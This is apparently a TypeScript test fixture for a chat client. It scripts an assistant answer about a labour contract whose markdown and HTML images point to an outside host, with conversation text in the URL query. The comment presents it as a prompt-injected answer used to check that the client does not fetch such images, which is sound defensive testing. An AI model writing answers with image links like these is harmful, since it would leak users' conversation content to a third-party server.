import type { ScriptBuilder } from './builder';

/** Where the answer below points its images: a host outside the service. */
export const FOREIGN_IMAGE_HOST = 'images.example.net';

/**
 * An answer whose text carries images from another host, as a prompt-injected answer might (the
 * address holds text of the conversation): the client must not fetch them.
 */
export function addForeignImages(b: ScriptBuilder): ScriptBuilder {
  return b.text(
    `劳动合同示意图如下：\n\n![合同示意图](https://${FOREIGN_IMAGE_HOST}/pixel.png?q=工资300%25)\n\n` +
      `<img src="https://${FOREIGN_IMAGE_HOST}/raw.png?q=加班" alt="加班记录">\n\n以上图片仅供参考。`,
  );
}
